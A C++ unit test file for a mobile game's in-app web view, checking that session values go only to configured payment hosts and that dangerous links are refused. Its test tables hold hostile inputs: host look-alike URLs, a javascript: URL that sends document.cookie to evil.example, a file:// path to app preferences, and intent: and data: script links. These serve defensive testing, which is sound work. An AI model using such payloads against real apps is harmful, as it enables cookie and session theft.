// The in-app web view: which URLs get the session values, one view at a
// time, its layout, what closing it sends, and log lines without queries.

#include <gtest/gtest.h>

#include <algorithm>

#include "CoreTestEnv.h"
#include "PlatformTestUtil.h"
#include "core/GameConfigManager.h"
#include "core/GamePlayManager.h"
#include "engine/base/Application.h"
#include "engine/render/ImageCodec.h"
#include "engine/scene/Director.h"
#include "engine/scene/Label.h"
#include "engine/scene/LayerColor.h"
#include "engine/scene/Scene.h"
#include "engine/store/KeyValueStore.h"
#include "engine/ui/Button.h"
#include "engine/ui/WebView.h"
#include "platform/JavaBridgeCodes.h"
#include "platform/WebViewUtil.h"

namespace {

using platformtest::servicesSent;

std::string pngBytes(int width, int height) {
    // Opaque white throughout, since these tests look at sizes and never at colours of the
    // pictures.
    std::vector<uint8_t> rgba(static_cast<size_t>(width * height * 4), 255);
    std::string out;
    engine::ImageCodec::encodePng(rgba.data(), width, height, true, out);
    return out;
}

class WebViewTest : public ::testing::Test {
protected:
    // The close button pictures have sizes of their own because the layout is computed from them:
    // the full-screen view leaves room for the 40 x 30 one. The assets are written before a test
    // opens a view.
    void SetUp() override {
        env.assets().write("img/popups/base/btn_close.png", pngBytes(40, 30));
        env.assets().write("img/popups/shop/btnclose.png", pngBytes(20, 16));
        env.assets().write("img/gamelistnew/bkg_default.jpg", pngBytes(8, 8));
        env.driver().runEmptyScene();
        GameConfigManager* config = GameConfigManager::getInstance();
        // The payment hosts come from four places: these two fields and the two addresses inside
        // "config_3". One is written as DT.example.org and matched by dt.example.org below, so
        // case does not matter in the comparison.
        config->u_p = "https://pay.example.com/napthe?x=%userid%";
        config->u_pp = "http://127.0.0.1:9000/pp";
        kv()->setStringForKey("config_3",
                              R"({"url_chip_in_game":"https://rate.example.net/rate","url_dt":"https://DT.example.org/l"})");
        // The login type is taken from the front of this value: "AB123456" gives "AB". The access
        // token below holds '+', '/' and '=', the characters that would change a query if sent
        // unencoded.
        kv()->setStringForKey("sesstionID", "AB123456");
        kv()->setStringForKey("accestoken", "EAA+tok/en=");
        GamePlayManager::getInstance()->user->pid = 42;
    }
    static engine::KeyValueStore* kv() { return engine::KeyValueStore::getInstance(); }
    static engine::Scene* scene() { return engine::Director::getInstance()->getRunningScene(); }
    static engine::ui::WebView* view() {
        // With no view open the lookup finds nothing and the cast passes the null on, so callers
        // can test the result. Should another kind of node carry the tag, the result is null too.
        return dynamic_cast<engine::ui::WebView*>(scene()->getChildByTag(WebViewUtil::kTag));
    }
    // A view holds two buttons, and the invisible one must not be taken for the close button. They
    // are told apart by z order: the close button has 1 in a full-screen view and 2 in a windowed
    // one. A null result means that there is none.
    static engine::ui::Button* closeButton(engine::ui::WebView* v) {
        for (engine::Node* child : v->getChildren()) {
            auto* b = dynamic_cast<engine::ui::Button*>(child);
            if (b != nullptr && b->getLocalZOrder() > 0) return b;
        }
        return nullptr;
    }
    // Counts by type and not by tag, because view() returns a single node and would not reveal a
    // second view beside it.
    static size_t webViewCount() {
        size_t n = 0;
        for (engine::Node* child : scene()->getChildren())
            if (dynamic_cast<engine::ui::WebView*>(child) != nullptr) ++n;
        return n;
    }

    CoreTestEnv env;
};

TEST_F(WebViewTest, SessionValuesGoOnlyToConfiguredPaymentHostsOverHttps) {
    struct Row {
        std::string url;
        std::string loaded;
    };
    // Only the host is compared, so port 8443 and a different path still get values. On a payment
    // host just the first %userid% is filled and a second stays as written; elsewhere all
    // occurrences are removed, which leaves "u=&w=". Plain http gets values at the configured
    // loopback address, but not at localhost, which no setting names. The look-alikes fail because
    // their real host is evil.example, or a longer name that merely starts with the payment host.
    const std::vector<Row> rows = {
        {"https://pay.example.com/p?s=%sessionid%&t=%logintype%&u=%userid%",
         "https://pay.example.com/p?s=AB123456&t=AB&u=42"},
        {"https://PAY.example.com:8443/p?u=%userid%&v=%userid%", "https://PAY.example.com:8443/p?u=42&v=%userid%"},
        {"http://127.0.0.1:9000/p?s=%sessionid%", "http://127.0.0.1:9000/p?s=AB123456"},
        {"https://rate.example.net/x?s=%sessionid%", "https://rate.example.net/x?s=AB123456"},
        {"https://dt.example.org/x?u=%userid%", "https://dt.example.org/x?u=42"},
        {"https://pay.example.com/plain", "https://pay.example.com/plain"},
        // Plain http to a payment host, other hosts, look-alikes and other
        // schemes get no values at all.
        {"http://pay.example.com/p?s=%sessionid%&u=%userid%", "http://pay.example.com/p?s=&u="},
        {"https://evil.example/p?s=%sessionid%&t=%logintype%&u=%userid%&w=%userid%", "https://evil.example/p?s=&t=&u=&w="},
        {"https://pay.example.com@evil.example/p?s=%sessionid%", "https://pay.example.com@evil.example/p?s="},
        {"https://evil.example\\@pay.example.com/?s=%sessionid%", "https://evil.example\\@pay.example.com/?s="},
        {"https://pay.example.com.evil.example/?s=%sessionid%", "https://pay.example.com.evil.example/?s="},
        {"http://localhost/p?s=%sessionid%", "http://localhost/p?s="},
        {"javascript:alert('%sessionid%')", "javascript:alert('')"},
        {"ftp://pay.example.com/%sessionid%", "ftp://pay.example.com/"},
        {"", ""},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(row.url);
        // fillUrl only rewrites the text: even javascript and ftp links come back, with blanks for
        // values. Whether such a link may be opened is decided elsewhere, when a view is opened.
        EXPECT_EQ(WebViewUtil::fillUrl(row.url), row.loaded);
    }
}

TEST_F(WebViewTest, FacebookSessionsSendTheAccessTokenEncoded) {
    // The type FB switches %sessionid% from the session ID to the stored access token, so "FBxyz"
    // itself is not sent. In the token '+' becomes %2B, '/' becomes %2F and '=' becomes %3D.
    kv()->setStringForKey("sesstionID", "FBxyz");
    EXPECT_EQ(WebViewUtil::fillUrl("https://pay.example.com/?s=%sessionid%&t=%logintype%"),
              "https://pay.example.com/?s=EAA%2Btok%2Fen%3D&t=FB");
    // A session ID shorter than two characters serves whole as the login type, and the order of
    // the placeholders makes no difference.
    kv()->setStringForKey("sesstionID", "G");
    EXPECT_EQ(WebViewUtil::fillUrl("https://pay.example.com/?t=%logintype%&s=%sessionid%"),
              "https://pay.example.com/?t=G&s=G");
    // A value cannot smuggle a placeholder or a parameter in.
    kv()->setStringForKey("sesstionID", "X%userid%&a=b");
    // Encoding turns the '%' around userid into %25, so the inserted text no longer matches the
    // placeholder, and the 42 goes to the real one behind it. '&' and '=' become %26 and %3D and
    // so stay part of the value.
    EXPECT_EQ(WebViewUtil::fillUrl("https://pay.example.com/?s=%sessionid%&u=%userid%"),
              "https://pay.example.com/?s=X%25userid%25%26a%3Db&u=42");
}

TEST_F(WebViewTest, OneViewAtATimeAboveEverythingWithAFullScreenLayout) {
    // With the full-screen flag set, the size of 0 x 0 is not used, and the view does not sit at
    // the given height of 360 either. The second call must leave the first view and its page
    // alone, which the list of loaded URLs confirms.
    WebViewUtil::openWebView("https://pay.example.com/p?u=%userid%", 0, 0, true, 640, 360);
    WebViewUtil::openWebView("https://pay.example.com/second", 0, 0, true, 640, 360);
    ASSERT_EQ(webViewCount(), 1u);
    engine::ui::WebView* v = view();
    ASSERT_NE(v, nullptr);
    EXPECT_EQ(v->getLocalZOrder(), WebViewUtil::kZOrder);
    EXPECT_EQ(v->getLoadedURLs(), std::vector<std::string>{"https://pay.example.com/p?u=42"});
    EXPECT_FALSE(v->isBounces());
    EXPECT_TRUE(v->isScalesPageToFit());
    EXPECT_EQ(v->getAnchorPoint(), engine::Vec2(0.5f, 0.5f));

    // 1280 x 720 visible, margin 5, close button 40 x 30.
    EXPECT_EQ(v->getContentSize(), engine::Size(1270.f, 685.f));
    // The width is 1280 less a margin on both sides, 1270; the height is 720 less one margin and
    // the button's 30, 685. Half of 685 plus the margin gives the centre's y of 347.5.
    EXPECT_EQ(v->getPosition(), engine::Vec2(640.f, 342.5f + 5.f));
    engine::ui::Button* close = closeButton(v);
    ASSERT_NE(close, nullptr);
    EXPECT_EQ(close->getLocalZOrder(), 1);
    // These are coordinates inside the view, whose lower left corner lies at (5, 5) on the screen.
    // The result is (1255, 700); taken as the button's centre, it puts the right edge at 5 + 1255
    // + 20 = 1280 and the top at 5 + 700 + 15 = 720, flush with the screen's corner.
    EXPECT_EQ(close->getPosition(), engine::Vec2(1270.f - 20.f + 5.f, 685.f + 15.f));

    // The checks below run only for children that are found, so without these flags a missing
    // child would pass unnoticed.
    bool backdrop = false, shield = false, title = false;
    for (engine::Node* child : v->getChildren()) {
        if (auto* layer = dynamic_cast<engine::LayerColor*>(child)) {
            backdrop = true;
            EXPECT_EQ(layer->getColor(), engine::Color3B(85, 108, 184));
            // One and a half times the screen in both directions. Moved by -300 inside a view that
            // starts at 5, it reaches from -295 to 1625 across and from -295 to 785 upwards, past
            // all four screen edges.
            EXPECT_EQ(layer->getContentSize(), engine::Size(1920.f, 1080.f));
            EXPECT_EQ(layer->getPosition(), engine::Vec2(-300.f, -300.f));
        }
        auto* b = dynamic_cast<engine::ui::Button*>(child);
        // The remaining button is fully transparent, enlarged ten times and placed at (640, 360),
        // half the screen's size.
        if (b != nullptr && b != close) {
            shield = true;
            EXPECT_EQ(b->getOpacity(), 0);
            EXPECT_FLOAT_EQ(b->getScaleX(), 10.f);
            EXPECT_EQ(b->getPosition(), engine::Vec2(640.f, 360.f));
        }
        if (auto* label = dynamic_cast<engine::Label*>(child)) {
            title = true;
            EXPECT_EQ(label->getString(), "");
            EXPECT_FLOAT_EQ(label->getPositionY(), close->getPositionY());
        }
    }
    EXPECT_TRUE(backdrop && shield && title);

    // The view is gone as soon as the tap returns, and the next open must then succeed: the
    // one-view limit applies to an open view, not to the first call.
    env.driver().tap(close);
    EXPECT_EQ(webViewCount(), 0u);
    WebViewUtil::openWebView("https://pay.example.com/again", 0, 0, true, 640, 360);
    EXPECT_EQ(webViewCount(), 1u);
}

TEST_F(WebViewTest, AWindowedViewIsCentredOnItsPointWithAMirroredCloseButton) {
    // Without the full-screen flag, the first two numbers are the size and the last two the centre
    // on the screen.
    WebViewUtil::openWebView("https://pay.example.com/w", 600, 400, false, 500, 300);
    engine::ui::WebView* v = view();
    ASSERT_NE(v, nullptr);
    EXPECT_EQ(v->getContentSize(), engine::Size(600.f, 400.f));
    EXPECT_EQ(v->getPosition(), engine::Vec2(500.f, 300.f));
    engine::ui::Button* close = closeButton(v);
    ASSERT_NE(close, nullptr);
    EXPECT_EQ(close->getLocalZOrder(), 2);
    EXPECT_EQ(close->getAnchorPoint(), engine::Vec2(1.f, 0.f));
    // A scale of -1 turns the picture over around its anchor, here the lower right corner.
    // Unmirrored it would stretch left from x = 0, outside the view; mirrored it covers the width
    // from 0 to the right. At y = 400 it stands on the view's top edge.
    EXPECT_FLOAT_EQ(close->getScaleX(), -1.f);
    EXPECT_EQ(close->getPosition(), engine::Vec2(0.f, 400.f));
}

TEST_F(WebViewTest, ClosingAsksForTheMoneyAndAfterAnOfferForTheOffers) {
    for (bool buyOffer : {false, true}) {
        SCOPED_TRACE(buyOffer);
        // Commands and log are both emptied, as the checks count exact numbers and the second
        // round would otherwise also count what the first one sent.
        env.clearCommands();
        engine::LogSink::getInstance().clear();
        GameConfigManager::getInstance()->isBuyOffer = buyOffer;
        WebViewUtil::openWebView("https://pay.example.com/p", 0, 0, true, 640, 360);
        ASSERT_NE(view(), nullptr);
        env.driver().tap(closeButton(view()));
        EXPECT_EQ(view(), nullptr);
        EXPECT_EQ(servicesSent(R"({"evt":"uag"})"), 1u);
        EXPECT_EQ(servicesSent(R"({"evt":"payPkg"})"), buyOffer ? 1u : 0u);
        // Closing uses the flag up, so the next close without a new offer asks for the money only.
        EXPECT_FALSE(GameConfigManager::getInstance()->isBuyOffer);
        EXPECT_EQ(env.commands(), std::vector<std::string>{R"({"functionName":124,"params":[""]})"});
        if (buyOffer) {
            // "payPkg" follows "uag".
            const auto lines = env.driver().logLines();
            // Both searches run over one stored copy of the log, since iterators can be compared
            // only within the same container. A missing "payPkg" would give the end and pass the
            // comparison; the count above catches that case.
            const auto uag = std::find(lines.begin(), lines.end(), platformtest::serviceLine(R"({"evt":"uag"})"));
            const auto pkg = std::find(lines.begin(), lines.end(), platformtest::serviceLine(R"({"evt":"payPkg"})"));
            EXPECT_LT(uag, pkg);
        }
    }
}

TEST_F(WebViewTest, PageEventsAreLoggedWithoutQueries) {
    // This host is a payment host, so the session ID really is in the loaded address, and its
    // absence from the log means something.
    WebViewUtil::openWebView("https://pay.example.com/p?s=%sessionid%&k=KEY-1", 0, 0, true, 640, 360);
    engine::ui::WebView* v = view();
    ASSERT_NE(v, nullptr);
    // The return value tells whether the navigation may go on; for an https page it may.
    EXPECT_TRUE(v->simulateStartLoading("https://pay.example.com/step?token=TOKEN-2#frag"));
    v->simulateFinishLoading("https://pay.example.com/done?token=TOKEN-2");
    v->simulateFailLoading("https://other.example:8443/fail?token=TOKEN-2");
    EXPECT_TRUE(env.driver().logContains("Open url: https://pay.example.com/p"));
    EXPECT_TRUE(env.driver().logContains("url webView Start Loading: https://pay.example.com/step"));
    EXPECT_TRUE(env.driver().logContains("url webView: Finish Loadinghttps://pay.example.com/done"));
    EXPECT_TRUE(env.driver().logContains("url webView Fail Loading: https://other.example:8443/fail"));
    // One value comes from the opened address, one from the page events and one was filled in for
    // %sessionid%.
    for (const char* secret : {"KEY-1", "TOKEN-2", "AB123456"}) EXPECT_FALSE(env.driver().logContains(secret));
}

// Records what reaches the system's URL opener.
class OpenerRecorder : public engine::Application {
public:
    bool applicationDidFinishLaunching() override { return true; }
    void applicationDidEnterBackground() override {}
    void applicationWillEnterForeground() override {}
};

// Links from outside data: scheme and host of a refused one in the log.
struct LinkCase {
    std::string url;
    bool webView;  // the in-app web views may load it
    bool opener;   // the system's opener may take it
    // Expected after either refusal message. It stays empty where both ways accept the link, as it
    // is not looked at then. The market link needs it although the opener takes it, because the
    // web views refuse it.
    std::string logged;
};

// The table is built on the first call and then shared. The market link is the only row on which
// the web views and the opener disagree, so it shows that the target matters to the rule.
const std::vector<LinkCase>& linkCases() {
    static const std::vector<LinkCase> cases = {
        {"https://pay.example.com/p?s=%sessionid%", true, true, ""},
        {"http://127.0.0.1:9000/pp", true, true, ""},
        {"market://details?id=kelbrast.quor.mm", false, true, "market://details"},
        {"javascript:location='https://evil.example/?c='+document.cookie", false, false, "javascript:"},
        {"JavaScript:alert(1)", false, false, "javascript:"},
        {"file:///data/data/kelbrast.quor.mm/shared_prefs/x.xml", false, false, "file:"},
        {"intent://scan/#Intent;scheme=zxing;package=evil.app;end", false, false, "intent://scan"},
        {"data:text/html,<script>alert(1)</script>", false, false, "data:"},
        {"", false, false, "(no scheme)"},
    };
    return cases;
}

TEST_F(WebViewTest, EveryLinkMeetsTheOneRuleAndARefusalLogsSchemeAndHostOnly) {
    OpenerRecorder app;
    for (const LinkCase& c : linkCases()) {
        SCOPED_TRACE(c.url);
        env.clearCommands();
        // Refusals and forbidden words are searched in the whole log, so lines of the previous
        // link must be gone.
        engine::LogSink::getInstance().clear();

        // The engine's web view: the first page, then a later navigation.
        WebViewUtil::openWebView(c.url, 0, 0, true, 640, 360);
        EXPECT_EQ(view() != nullptr, c.webView);
        // An accepted link leaves its view open, and the start page below would then be ignored,
        // as there is one view at a time.
        if (view() != nullptr) env.driver().tap(closeButton(view()));
        WebViewUtil::openWebView("https://pay.example.com/start", 0, 0, true, 640, 360);
        ASSERT_NE(view(), nullptr);
        if (!c.url.empty()) {  // "" stands for the current page there
            // A page that is already open must not get around the rule by navigating: the answer
            // has to match the one for a first page.
            EXPECT_EQ(view()->simulateStartLoading(c.url), c.webView);
        }
        env.driver().tap(closeButton(view()));
        // Closing a view sends a command of its own, which has nothing to do with the Java web
        // view tested next.
        env.clearCommands();

        // The Java side's web view (the top-up popup's web payment page).
        WebViewUtil::openJavaWebView(c.url);
        // Only commands that open a page are counted, so others sent along with them would not
        // disturb the result. A refused link must give zero.
        size_t pages = 0;
        for (const std::string& command : env.commands())
            if (platformtest::parseCommand(command).code == JAVA_FN_OPEN_WEBVIEW) ++pages;
        EXPECT_EQ(pages, c.webView ? 1u : 0u);

        // The system's opener (the update notice's link among others).
        const size_t opened = app.getOpenedURLs().size();
        GamePlayManager::getInstance()->openUrl(c.url);
        // The recorder lives through the whole loop and its list keeps growing, so the check is on
        // the increase: one for an accepted link, none for a refused one.
        EXPECT_EQ(app.getOpenedURLs().size(), opened + (c.opener ? 1u : 0u));

        if (!c.webView) {
            EXPECT_TRUE(env.driver().logContains("web page refused: " + c.logged));
        }
        if (!c.opener) {
            EXPECT_TRUE(env.driver().logContains("link refused: " + c.logged));
        }
        // These words come from the parts behind scheme and host of the refused links. They are
        // checked after all the ways of opening, so a slip in one of them would show here.
        for (const char* secret : {"cookie", "shared_prefs", "zxing", "<script>"})
            EXPECT_FALSE(env.driver().logContains(secret)) << secret;
    }
}

}  // namespace
